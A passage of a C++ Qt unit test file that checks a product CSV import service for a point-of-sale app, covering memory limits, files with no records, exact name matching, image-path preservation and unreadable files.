            // function returns.
            const memory_limit::ChildRun run = memory_limit::run_in_child({{"TAVOLIX_HUGE_FILE", path.toUtf8()}});
            QVERIFY2(run.passed, qPrintable(run.output));
            return;
        }
        add_product(named(QStringLiteral("Tea"), 20.0));
        const QStringList before = product_rows();
        // The limit comes after the product and the snapshot are made, so the margin is there for
        // the import itself.
        memory_limit::apply(kMargin);
        const auto [count, found] = ProductCsvService::import_products(qEnvironmentVariable("TAVOLIX_HUGE_FILE"));
        QCOMPARE(found, error);
        if (one_record) {
            QVERIFY(!count);
            QCOMPARE(product_rows(), before);
        } else {
            // Tea and Coffee count; the 100000 records without a name do not.
            QCOMPARE(count, std::optional<int>(2));
            QCOMPARE(stored_product(1).selling_price, std::optional<double>(25.0));
            QCOMPARE(products_named(QStringLiteral("Coffee")).size(), size_t(1));
        }
        // And the next import works as ever.
        QCOMPARE(import("Name,Selling Price\r\nTea,26\r\n").first, std::optional<int>(1));
        QCOMPARE(stored_product(1).selling_price, std::optional<double>(26.0));
    }

    void files_with_no_records_report_zero_data()
    {
        QTest::addColumn<QByteArray>("file");

        // A file without a Name column is not an error. It gives a count of 0 and an empty
        // message, whereas a refused file gives no count.
        QTest::newRow("no Name column") << QByteArray("SKU,Selling Price\r\nC-1,45\r\n");
        // Fields are split at commas alone, so this header is one field called "Name;SKU;Selling
        // Price", and no column is called Name.
        QTest::newRow("semicolons") << QByteArray("Name;SKU;Selling Price\r\nCoffee;C-1;45\r\n");
        QTest::newRow("name in other case") << QByteArray("name,Selling Price\r\nCoffee,45\r\n");
        QTest::newRow("empty file") << QByteArray();
        QTest::newRow("byte-order mark alone") << QByteArray("\xEF\xBB\xBF");
        QTest::newRow("header alone") << QByteArray(kHeader);
        // A record whose name is empty or blank is skipped before its other fields are looked at;
        // otherwise abc would be refused as a price.
        QTest::newRow("empty names") << QByteArray("Name,Selling Price\r\n,45\r\n   ,abc\r\n");
    }

    void files_with_no_records_report_zero()
    {
        QFETCH(QByteArray, file);
        add_product(named(QStringLiteral("Coffee"), 40.0));
        const QStringList before = product_rows();
        const auto [count, error] = import(file);
        QCOMPARE(error, QString());
        QCOMPARE(count, std::optional<int>(0));
        QCOMPARE(product_rows(), before);
    }

    void names_are_matched_exactly()
    {
        const qint64 first = add_product(named(QStringLiteral("Pizza"), 100.0));
        // Names may repeat in the store. A record goes to one of the products with its name, so
        // the second Pizza has to keep its price of 110.
        const qint64 second = add_product(named(QStringLiteral("Pizza"), 110.0));
        const auto [count, error] = import("Name,Selling Price\r\n"
                                           "pizza,1\r\n"
                                           "Pizza,2\r\n"
                                           "Pizza,3\r\n"
                                           "Calzone,4\r\n"
                                           "Calzone,5\r\n");
        QCOMPARE(error, QString());
        // The count is of records, not of products: the five records touch three products.
        QCOMPARE(count, std::optional<int>(5));
        // The lower id takes both records, the later one's values last.
        QCOMPARE(stored_product(first).selling_price, std::optional<double>(3.0));
        QCOMPARE(stored_product(second).selling_price, std::optional<double>(110.0));
        QCOMPARE(products_named(QStringLiteral("pizza")).size(), size_t(1));
        // A name new to the store makes one product; its second record updates it.
        const std::vector<Product> calzone = products_named(QStringLiteral("Calzone"));
        QCOMPARE(calzone.size(), size_t(1));
        QCOMPARE(calzone[0].selling_price, std::optional<double>(5.0));
        // The two Pizzas, the new pizza in lower case and one Calzone.
        QCOMPARE(product_rows().size(), 4);
    }

    void import_keeps_the_picture()
    {
        Product coffee = named(QStringLiteral("Coffee"), 40.0);
        // The file has no column for the picture, so the import must leave it alone. This differs
        // from a known column that the header lacks, whose field is reset.
        coffee.image_path = QStringLiteral("/media/products/coffee.png");
        add_product(coffee);
        QCOMPARE(import("Name,Selling Price\r\nCoffee,45\r\n").first, std::optional<int>(1));
        QCOMPARE(stored_product(1).image_path, coffee.image_path);
        QCOMPARE(stored_product(1).selling_price, std::optional<double>(45.0));
    }

    void unreadable_file_is_refused()
    {
        const auto [count, error] = ProductCsvService::import_products(path_of(QStringLiteral("absent.csv")));
        // No count at all, as against the 0 of a file that was read and held no records.
        QVERIFY(!count);
        QCOMPARE(error, QStringLiteral("No such file or directory"));
    }
};

// Runs the tests with a QCoreApplication, so no display is needed. The include after it brings in
// the code moc generates for the Q_OBJECT class, which is needed here because the class is defined
// in a source file and not in a header.
QTEST_GUILESS_MAIN(TestProductCsv)
#include "test_product_csv.moc"
